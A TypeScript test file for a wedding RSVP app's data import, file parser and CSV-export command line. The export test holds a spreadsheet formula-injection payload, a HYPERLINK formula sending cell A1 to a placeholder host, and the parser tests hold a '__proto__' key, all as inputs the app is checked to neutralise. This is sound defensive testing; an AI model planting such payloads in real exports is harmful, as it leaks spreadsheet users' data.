// Loading the wedding file, again and again, without losing what guests answered; and the CLI.
import { spawnSync } from 'node:child_process';
import { mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it, onTestFinished } from 'vitest';
import { importWedding } from './db/repositories/wedding-import';
import type { Tables } from './db/tables';
import * as doc from '../app/core/backend/documents';
import { runCli } from './test/cli';
import { fixtureWedding } from './test/fixture';
import { gql, startTestServer, type TestServer } from './test/harness';
import { parseWeddingFile, WeddingFileError, type WeddingData } from './wedding-data/format';

/**
 * Holds the files the command-line tests write and read; it is removed after the last test.
 */
const dir = mkdtempSync(path.join(tmpdir(), 'wedding-import-'));
/**
 * A deep copy through JSON, so a test can edit its copy without changing the fixture the other
 * tests share.
 */
const clone = (d: WeddingData): WeddingData => JSON.parse(JSON.stringify(d)) as WeddingData;

/**
 * Reads whole rows, ids included, so that two snapshots are equal only if no row in these tables
 * was added, removed, rewritten or given a new id. Ordering by id keeps the order in which the
 * database returns rows out of the comparison.
 */
async function snapshot(t: TestServer) {
  const tables: (keyof Tables)[] = [
    'invitations',
    'tables',
    'schedules',
    'dishes',
    'hotels',
    'group_transportations',
    'buses',
    'rsvps',
    'vehicles',
  ];
  const out: Record<string, unknown[]> = {};
  for (const name of tables) out[name] = await t.db.selectFrom(name).selectAll().orderBy('id').execute();
  return out;
}

/** The cells of a CSV text split at `separator`, honouring quotes at a cell's start. */
function splitCells(csv: string, separator: string): string[] {
  const cells: string[] = [];
  for (const line of csv.split('\r\n')) {
    let i = 0;
    // The index may equal the length, so that an empty last cell still counts: "a," gives "a" at
    // index 0 and then an empty cell at index 2.
    while (i <= line.length) {
      let cell = '';
      if (line[i] === '"') {
        // Reads up to the closing quote and takes a doubled quote as one character of the cell, so
        // "a""b" in quotes becomes a"b. The loop stops on the closing quote, which the step after
        // it skips.
        for (i++; i < line.length && !(line[i] === '"' && line[i + 1] !== '"'); i++) {
          cell += line[i];
          if (line[i] === '"') i++;
        }
        i++;
      }
      // Text between a closing quote and the next separator still belongs to the cell. This
      // matters when a comma-separated file is split at ";": the first cell then runs from the
      // code through several columns, up to the first semicolon.
      const end = line.indexOf(separator, i);
      cell += line.slice(i, end < 0 ? line.length : end);
      cells.push(cell);
      // With no separator left, the index goes past the length, which ends the loop for this line.
      i = end < 0 ? line.length + 1 : end + 1;
    }
  }
  return cells;
}

const cli = (t: TestServer, args: string[]) => runCli(t.databaseUrl, args);

/**
 * One server and database for most tests here, and they build on each other in order: the first
 * import expects an empty database, and later tests read the guests, seats and answers that
 * earlier ones left. Tests that need other data start a server of their own.
 */
let t: TestServer;
beforeAll(async () => {
  t = await startTestServer();
});
afterAll(async () => {
  await t.stop();
  rmSync(dir, { recursive: true, force: true });
});

describe('import', () => {
  it('a second import of the same data changes nothing', async () => {
    const first = await importWedding(t.db, fixtureWedding);
    // The three are added because the database starts without invitations.
    expect(first.counts.invitations).toEqual({ added: 3, changed: 0, removed: 0, unchanged: 0 });
    const before = await snapshot(t);
    const second = await importWedding(t.db, fixtureWedding);
    for (const tally of Object.values(second.counts))
      expect(tally).toMatchObject({ added: 0, changed: 0, removed: 0 });
    // The tallies are the import's own account; comparing the rows also catches a record that was
    // replaced or rewritten without being counted.
    expect(await snapshot(t)).toEqual(before);
  });

  // Ama first picks a starter, a main dish, a reply and a seat through the server, as a guest
  // would. Then a changed file is imported, and her rows are compared with what they held just
  // before.
  it('an edited file updates records in place and keeps every guest answer', async () => {
    const id = (await gql<{ Invitation: { id: string } }>(t.graphqlUrl, doc.SIGN_IN, { code: 'ABC12345' }))
      .data!.Invitation.id;
    const starters = (await gql<{ allStarters: { id: string }[] }>(t.graphqlUrl, doc.STARTERS)).data!
      .allStarters;
    await gql(t.graphqlUrl, doc.SAVE_STARTER, { guestId: id, starterId: starters[0].id });
    await gql(t.graphqlUrl, doc.SAVE_FOOD, { guestId: id, food: 'Vegetable curry' });
    await gql(t.graphqlUrl, doc.SAVE_RSVP, {
      id: 0,
      invitationId: id,
      notcoming: false,
      prewedding: true,
      preweddingRep: 'Alone',
      wedding: true,
      weddingRep: 'Partner',
      banquet: true,
      banquetRep: 'Alone',
      lunch: false,
      lunchRep: 'None',
    });
    const bus = (
      await gql<{ updateInvitation: { bus: { id: string } } }>(t.graphqlUrl, doc.CHOOSE_BUS, {
        guestId: id,
        busId: (
          await t.db
            .selectFrom('buses')
            .select('id')
            .where('reg_number', '=', 'GR-1234-27')
            .executeTakeFirstOrThrow()
        ).id,
      })
    ).data!.updateInvitation.bus;
    await gql(t.graphqlUrl, doc.TAKE_SEAT, { guestId: id, busId: bus.id, passengerNo: 1 });
    // Her row and the replies as they stand before the import, the base for the comparisons below.
    const answered = await t.db
      .selectFrom('invitations')
      .selectAll()
      .where('id', '=', id)
      .executeTakeFirstOrThrow();
    const reply = await t.db.selectFrom('rsvps').selectAll().execute();

    const edited = clone(fixtureWedding);
    // The code is in lower case on purpose: it must still match ABC12345, so the report counts one
    // invitation changed and only Yaw's added. This entry gives no type, which the import is
    // expected to clear.
    edited.invitations![0] = {
      code: 'abc12345',
      firstName: 'Ama Serwaa',
      lastName: 'Owusu',
      table: 'Table 9',
    };
    edited.invitations!.push({ code: 'NEW00001', firstName: 'Yaw', lastName: 'Appiah' });
    edited.starters = ['Light soup']; // Garden salad, chosen above, is left out
    edited.nonVeges = ['Jollof with chicken'];
    edited.veges = ['Vegetable stew']; // Vegetable curry, renamed, was chosen above
    edited.groupTransportations![0].buses[0].seatCapacity = 45;
    edited.groupTransportations![0].buses.pop(); // the 1-seat bus nobody rides
    edited.hotels![0].chargePerNight = 150;

    const report = await importWedding(t.db, edited);
    // What was left out goes only when no guest depends on it. The old main dish nobody chose and
    // the empty bus are removed, while the chosen starter stays, so starters count no removal.
    // Table 9 is the one table added.
    expect(report.counts).toMatchObject({
      invitations: { added: 1, changed: 1, unchanged: 2 },
      tables: { added: 1, removed: 0 },
      starters: { removed: 0 },
      nonVeges: { removed: 1 },
      hotels: { changed: 1 },
      buses: { changed: 1, removed: 1 },
    });
    expect(report.notes.join('\n')).toMatch(/Garden salad.*kept/);
    // A main dish a guest chose stays, named with the guests who chose it, as a starter does.
    expect(report.notes.join('\n')).toContain(
      'veges: "Vegetable curry" is not in the file but Ama Owusu chose it, so it was kept.',
    );
    const veges = (await gql<{ allVeges: { name: string }[] }>(t.graphqlUrl, doc.VEGES)).data!.allVeges;
    // The file's dishes come first, and a dish kept for a guest follows them.
    expect(veges.map((d) => d.name)).toEqual(['Vegetable stew', 'Vegetable curry']);

    const after = await t.db
      .selectFrom('invitations')
      .selectAll()
      .where('id', '=', id)
      .executeTakeFirstOrThrow();
    // Spreading the earlier row means that every column not named here, such as the food, bus and
    // seat, must be unchanged.
    expect(after).toEqual({
      ...answered,
      first_name: 'Ama Serwaa',
      type: null,
      table_id: expect.any(String),
    });
    // The check above accepts any table id, so this one shows that she did move to another table.
    expect(after.table_id).not.toBe(answered.table_id);
    expect(await t.db.selectFrom('rsvps').selectAll().execute()).toEqual(reply);
    const big = await t.db.selectFrom('buses').selectAll().where('id', '=', bus.id).executeTakeFirstOrThrow();
    // One of the 45 seats is taken, so both counters must come to 44 after the capacity changed.
    expect(big).toMatchObject({ seat_capacity: 45, remaining_seats: 44, free_seats: 44 });
    const names = (await gql<{ allStarters: { name: string }[] }>(t.graphqlUrl, doc.STARTERS)).data!
      .allStarters;
    expect(names.map((s) => s.name)).toEqual(['Light soup', 'Garden salad']);
    // The tests below read Ama without a main dish.
    await t.db.updateTable('invitations').set({ food: null }).where('id', '=', id).execute();
  });

  it('lists the departures and buses kept for their riders after the ones the file lists', async () => {
    // A separate server, because this test replaces the whole list of departures and the later
    // tests still need theirs.
    const k = await startTestServer();
    try {
      const group = (place: string, buses: string[]) => ({
        place,
        departureTime: 'Saturday 1:00 PM',
        buses: buses.map((regNumber) => ({ regNumber, seatCapacity: 10 })),
      });
      // Gives six names with a number at the end: "Old" becomes Old0 to Old5. Put in upper case,
      // they serve as both bus numbers and invitation codes, which is how each bus finds its rider
      // below.
      const six = (prefix: string) => Array.from({ length: 6 }, (_, i) => `${prefix}${i}`);
      await importWedding(k.db, {
        invitations: [...six('OLD'), ...six('XBUS')].map((code) => ({
          code,
          firstName: code,
          lastName: 'R',
        })),
        groupTransportations: [
          ...six('Old').map((p) => group(p, [p.toUpperCase()])),
          group('Both', six('XBUS')),
        ],
      });
      // A rider on each bus the next file leaves out.
      for (const bus of await k.db.selectFrom('buses').select(['id', 'reg_number']).execute()) {
        // The guest whose code equals the bus number gets seat 1 on it, so OLD0 rides bus OLD0.
        await k.db
          .updateTable('invitations')
          .set({ bus_id: bus.id, passenger_no: 1 })
          .where('code', '=', bus.reg_number)
          .execute();
      }
      // Six departures and six buses kept, each beside a listed one at the same place in its list.
      await importWedding(k.db, {
        groupTransportations: [
          ...six('New').map((p) => group(p, [p.toUpperCase()])),
          group('Both', six('YBUS')),
        ],
      });
      type Groups = { allGroupTransportations: { place: string; buses: { regNumber: string }[] }[] };
      const listed = (await gql<Groups>(k.graphqlUrl, doc.GROUPS)).data!.allGroupTransportations;
      // "Both" is in the second file too, so it keeps its listed place, and the old departures
      // follow it. The same rule holds inside it: the listed YBUS buses come first, then the XBUS
      // ones kept for their riders.
      expect(listed.map((g) => g.place)).toEqual([...six('New'), 'Both', ...six('Old')]);
      expect(listed.find((g) => g.place === 'Both')!.buses.map((b) => b.regNumber)).toEqual([
        ...six('YBUS'),
        ...six('XBUS'),
      ]);
    } finally {
      await k.stop();
    }
  });

  // Relies on the earlier test in which Ama took seat 1 of this bus.
  it('refuses a bus smaller than its taken seats, naming the line, and changes nothing', async () => {
    // A second guest takes seat 2 of the bus, so it cannot shrink to one seat.
    const kofi = (await gql<{ Invitation: { id: string } }>(t.graphqlUrl, doc.SIGN_IN, { code: 'DEF67890' }))
      .data!.Invitation.id;
    const busId = (
      await t.db
        .selectFrom('buses')
        .select('id')
        .where('reg_number', '=', 'GR-1234-27')
        .executeTakeFirstOrThrow()
    ).id;
    await gql(t.graphqlUrl, doc.CHOOSE_BUS, { guestId: kofi, busId });
    // Checked during the setup, since with one rider alone the bus could shrink to one seat and
    // the import would have nothing to refuse.
    expect(
      (await gql(t.graphqlUrl, doc.TAKE_SEAT, { guestId: kofi, busId, passengerNo: 2 })).errors,
    ).toBeUndefined();

    const before = await snapshot(t);
    const edited = clone(fixtureWedding);
    edited.groupTransportations![0].buses = [{ regNumber: 'GR-1234-27', seatCapacity: 1 }];
    // A new guest in the same file shows that the refusal covers the whole import: if any part of
    // it were stored, this row would appear in the snapshot.
    edited.invitations!.push({ code: 'LATE0001', firstName: 'Late', lastName: 'Comer' });
    const text = JSON.stringify(edited, null, 2);
    const file = parseWeddingFile(text);
    // Indented JSON puts the capacity on a line of its own; the index counts from 0 and the
    // reported line from 1.
    const line = text.split('\n').findIndex((l) => l.includes('"seatCapacity": 1')) + 1;
    // The data carries no positions itself, so the parser's lookup is passed along for the import
    // to name the line of a value it refuses only after reading the database.
    await expect(importWedding(t.db, file.data, { positionOf: file.positionOf })).rejects.toThrow(
      `line ${line}, column `,
    );
    expect(await snapshot(t)).toEqual(before);
  });
});

describe('a malformed file', () => {
  const bus = (seats: string) =>
    `{\n  "groupTransportations": [\n    { "place": "P", "departureTime": "T",\n      "buses": [{ "regNumber": "R", "seatCapacity": ${seats} }] }\n  ]\n}`;
  // Each row gives a text, the expected line and column, and the reason. A bad field value is
  // reported at its key, a missing field at the object's opening brace, and a bad list item at the
  // item. A raw tab is reported where it stands, but an escaped control character at the start of
  // its text. In the nesting case the object is level 1 and the first bracket, at column 15, is
  // level 2, so level 33 falls at column 46.
  it.each([
    [
      '{\n  "invitations": [\n    { "code": "ABC12345" "firstName": "A" }\n  ]\n}',
      3,
      26,
      /expected "," or "}"/,
    ],
    ['{\n  "hotels": [\n    { "name": "H", "chargePerNight": "cheap" }\n  ]\n}', 3, 20, /price/],
    [
      '{\n  "invitations": [\n    { "code": "ABC12345", "firstname": "A", "lastName": "B" }\n  ]\n}',
      3,
      27,
      /unknown field "firstname"/,
    ],
    [
      '{\n  "invitations": [\n    { "code": "ABC12345", "lastName": "B" }\n  ]\n}',
      3,
      5,
      /"firstName" is missing/,
    ],
    [
      '{\n  "invitations": [\n    { "code": "A1B2C3", "firstName": "A", "lastName": "B" },\n    { "code": "a1b2c3 ", "firstName": "C", "lastName": "D" }\n  ]\n}',
      4,
      7,
      /listed twice/,
    ],
    [
      '{\n  "schedules": {\n    "lunch": [{ "eventDate": "Sunday", "eventTime": "1 PM" }]\n  }\n}',
      3,
      17,
      /ISO 8601/,
    ],
    [bus('2.5'), 4, 37, /whole number of seats/],
    [bus('501'), 4, 37, /whole number of seats/],
    ['{\n  "starters": ["Soup",\n  ""]\n}', 3, 3, /must not be empty/],
    ['{ "starters": ["Soup"] }\n}', 2, 1, /after the end/],
    // JSON.parse refuses a raw tab inside quotes, and so does the file.
    ['{ "starters": ["Light\tsoup"] }', 1, 22, /control character/],
    ['{ "starters": ["Light\\u0000soup"] }', 1, 16, /control character/],
    ['{ "veges": ["Okra\\nstew"] }', 1, 13, /control character/],
    ['{"__proto__": {"invitations": []}}', 1, 2, /"__proto__"/],
    [`{ "starters": ${'['.repeat(100_000)}`, 1, 46, /nested more than 32 levels/],
    ['', 1, 1, /expected a value, found the end of the file/],
  ])('%#: is refused at its line and column with the reason', (text, line, column, reason) => {
    // The error is kept because its class, position and message are all checked; if the text were
    // accepted, it would stay undefined and fail the first check.
    let error: unknown;
    try {
      parseWeddingFile(text);
    } catch (e) {
      error = e;
    }
    expect(error).toBeInstanceOf(WeddingFileError);
    expect((error as WeddingFileError).position).toEqual({ line, column });
    expect((error as WeddingFileError).message).toMatch(reason);
  });

  it('reads a file that starts with a byte-order mark', () => {
    // The spaces around the name are trimmed as well.
    expect(parseWeddingFile('\uFEFF{ "starters": [" Soup "] }').data).toEqual({ starters: ['Soup'] });
  });

  it('refuses an own "__proto__" in data built in code too', async () => {
    // JSON.parse makes "__proto__" an ordinary own key, whereas an object literal would set the
    // prototype and leave nothing to find. The data goes straight to the import, so the refusal
    // can't come from the file parser.
    await expect(importWedding(t.db, JSON.parse('{"__proto__": {"starters": ["X"]}}'))).rejects.toThrow(
      /unknown field "__proto__"/,
    );
  });
});

describe('the organisers’ command line', () => {
  it('imports a file and reports, or refuses a bad one with its line and changes nothing', async () => {
    const good = path.join(dir, 'wedding.json');
    const data = clone(fixtureWedding);
    // The name starts like a formula; the export test below reads this guest back and expects an
    // apostrophe in front.
    data.invitations!.push({ code: 'CLI00001', firstName: '=cmd', lastName: 'Test' });
    writeFileSync(good, JSON.stringify(data, null, 2));
    const ok = await cli(t, ['import', good]);
    expect(ok).toMatchObject({ code: 0 });
    // The changed and unchanged numbers are left open because they depend on what the earlier
    // tests did. Nothing is removed, although the guest NEW00001 isn't in this file.
    expect(ok.out).toMatch(/^invitations: 1 added, \d+ changed, 0 removed, \d+ unchanged$/m);

    const bad = path.join(dir, 'bad.json');
    writeFileSync(bad, '{\n  "starters": [\n    "Soup",,\n  ]\n}\n');
    const before = await snapshot(t);
    const refused = await cli(t, ['import', bad]);
    expect(refused.code).toBe(1);
    expect(refused.err).toBe(`${bad}: line 3, column 12: expected a value, found ","; nothing was changed`);
    // A NUL in a name is refused before the database sees it (PostgreSQL cannot store one).
    writeFileSync(
      bad,
      '{\n  "invitations": [{ "code": "NUL00001", "firstName": "A\\u0000", "lastName": "B" }]\n}\n',
    );
    expect(await cli(t, ['import', bad])).toMatchObject({
      code: 1,
      err: `${bad}: line 2, column 41: a text may not hold a control character (a tab, a line break or another invisible code); nothing was changed`,
    });
    // Compared with the snapshot taken before the first bad file, so it covers both refusals.
    expect(await snapshot(t)).toEqual(before);
  });

  it('prints fresh codes of the printed form, unique against the database', async () => {
    const r = await cli(t, ['codes', '50']);
    const codes = r.out.trim().split('\n');
    expect(codes).toHaveLength(50);
    expect(new Set(codes).size).toBe(50);
    // Three groups of four, with nothing that reads as another symbol (0/O, 1/I).
    for (const c of codes) expect(c).toMatch(/^[2-9A-HJ-NP-Z]{4}-[2-9A-HJ-NP-Z]{4}-[2-9A-HJ-NP-Z]{4}$/);
    const taken = new Set((await t.db.selectFrom('invitations').select('code').execute()).map((x) => x.code));
    // Codes are stored without dashes, so the printed ones lose theirs before the comparison.
    expect(codes.some((c) => taken.has(c.replaceAll('-', '')))).toBe(false);
    // A count that isn't a number ends with exit code 2, while a refused file ends with 1.
    expect((await cli(t, ['codes', 'many'])).code).toBe(2);
  });

  it('warns when the file’s codes are easy to guess, with the odds, and not for fresh codes', async () => {
    // The 300 guests go into a separate database, because the export test expects exactly five
    // invitations in the shared one. Stopping the server through onTestFinished also works when an
    // assertion fails.
    const own = await startTestServer();
    onTestFinished(() => own.stop());
    const file = path.join(dir, 'codes.json');
    const invite = (code: string, i: number) => ({ code, firstName: `Guest${i}`, lastName: 'Odds' });
    // The codes run from ODD00000 to ODD00299, so they share a prefix and follow one another.
    const weak = Array.from({ length: 300 }, (_, i) => invite(`ODD${String(i).padStart(5, '0')}`, i));
    writeFileSync(file, JSON.stringify({ invitations: weak }));
    const warned = await cli(own, ['import', file]);
    // The warning doesn't stop the import: the exit code is still 0.
    expect(warned.code).toBe(0);
    expect(warned.err).toMatch(/^warning: these 300 codes are easy to guess: .* with a chance of 100 %\./);

    const fresh = (await cli(own, ['codes', '300'])).out.trim().split('\n');
    writeFileSync(file, JSON.stringify({ invitations: fresh.map(invite) }));
    const strong = await cli(own, ['import', file]);
    expect(strong).toMatchObject({ code: 0, err: '' });
    // Printed with dashes, typed in any case: the same invitation.
    const signIn = await gql(own.graphqlUrl, doc.SIGN_IN, {
      code: fresh[7].toLowerCase().replaceAll('-', ' '),
    });
    // The file held the code with dashes and the guest types it in lower case with spaces, yet
    // both lead to the form without either.
    expect(signIn.data).toMatchObject({ Invitation: { code: fresh[7].replaceAll('-', '') } });
  });

  it('exports one CSV row per invitation with the reply, dishes, stay and transport', async () => {
    const idOf = async (code: string) =>
      (await gql<{ Invitation: { id: string } }>(t.graphqlUrl, doc.SIGN_IN, { code })).data!.Invitation.id;
    const kofi = await idOf('DEF67890');
    // Kofi declines, so his row must leave the event columns empty, where Ama's row says "no" for
    // the lunch she skips.
    await gql(t.graphqlUrl, doc.SAVE_RSVP, {
      id: 0,
      invitationId: kofi,
      notcoming: true,
      prewedding: false,
      preweddingRep: 'None',
      wedding: false,
      weddingRep: 'None',
      banquet: false,
      banquetRep: 'None',
      lunch: false,
      lunchRep: 'None',
    });
    await gql(t.graphqlUrl, doc.SAVE_FOOD, { guestId: kofi, food: 'Jollof with chicken' });
    await gql(t.graphqlUrl, doc.CREATE_VEHICLE, {
      invitationId: kofi,
      modelName: 'Kia, "Rio"',
      registrationNo: 'GR 12',
    });

    const esi = await idOf('GHI24680');
    // The "=" comes after a semicolon, where a spreadsheet that splits at semicolons would start a
    // new cell. The registration number below does the same with "@" at its start, "-" after a bar
    // and "+" after a comma.
    const attack = 'VW Golf;=HYPERLINK("http://x.example/?"&A1,"open")';
    await gql(t.graphqlUrl, doc.CREATE_VEHICLE, {
      invitationId: esi,
      modelName: attack,
      registrationNo: '@SUM(1)| -2+3,+1',
    });

    const file = path.join(dir, 'answers.csv');
    expect((await cli(t, ['export', file])).code).toBe(0);
    const csv = readFileSync(file, 'utf8');
    const rows = csv.trimEnd().split('\r\n');
    expect(rows[0]).toBe(
      '"code","first_name","last_name","table","reply","prewedding","wedding","banquet","lunch","starter","main_dish","days_of_stay","transport","car_model","car_registration","bus","departure","passenger_no","email","phone","party","dietary"',
    );
    // Rows are looked up by their first cell without its quotes; the codes hold no comma, so
    // cutting at the first one is enough.
    const byCode = Object.fromEntries(rows.slice(1).map((r) => [r.split(',')[0].replace(/"/g, ''), r]));
    // Three from the fixture, NEW00001 from the edited file and CLI00001 from the command line;
    // the refused imports added none.
    expect(Object.keys(byCode)).toHaveLength(5);
    // The main dish is empty because an earlier test cleared it. Empty values have no quotes, and
    // neither does the seat number.
    expect(byCode.ABC12345).toBe(
      '"ABC12345","Ama","Owusu","Table 3","attending","Alone","Partner","Alone","no","Garden salad",,,"bus",,,"GR-1234-27","City Hotel Saturday 1:00 PM",1,,,,',
    );
    // A quote inside a cell is doubled, and the comma in the car's model stays within the quotes.
    expect(byCode.DEF67890).toBe(
      '"DEF67890","Kofi","Mensah","Table 3","declined",,,,,,"Jollof with chicken",,"own car","Kia, ""Rio""","GR 12",,,,,,,',
    );
    // An apostrophe goes before a sign that starts the text or follows a separator, even with a
    // space between. The "+" in "-2+3" follows a digit and stays as it is.
    expect(byCode.GHI24680).toMatch(
      /^"GHI24680","Esi","Quaye",,"no reply",,,,,,,,"own car","VW Golf;'=HYPERLINK\(""http:\/\/x.example\/\?""&A1,""open""\)","'@SUM\(1\)\| '-2\+3,'\+1",,,,,,,$/,
    );
    expect(byCode.CLI00001).toMatch(/^"CLI00001","'=cmd","Test",/);

    // Split as a spreadsheet of any locale would: no cell starts a formula.
    for (const separator of [',', ';', '\t', '|']) {
      // The pattern skips spaces and quotes first, since a cut at another separator can leave them
      // in front of a sign.
      for (const cell of splitCells(csv, separator)) expect(cell).not.toMatch(/^[\s"]*[=+\-@]/);
    }
  });

  it('runs as `npm run wedding` and refuses a missing file with one line', () => {
    // Goes through the npm script itself, not the test helper. With --silent npm adds no lines of
    // its own, so the single line on stderr must come from the command.
    const r = spawnSync(
      'npm',
      ['run', '--silent', 'wedding', '--', 'import', path.join(dir, 'missing.json')],
      {
        env: { ...process.env, DATABASE_URL: t.databaseUrl },
        encoding: 'utf8',
      },
    );
    expect(r.status).toBe(1);
    expect(r.stderr.trim().split('\n')).toHaveLength(1);
    expect(r.stderr).toMatch(/missing\.json: ENOENT/);
  });
});
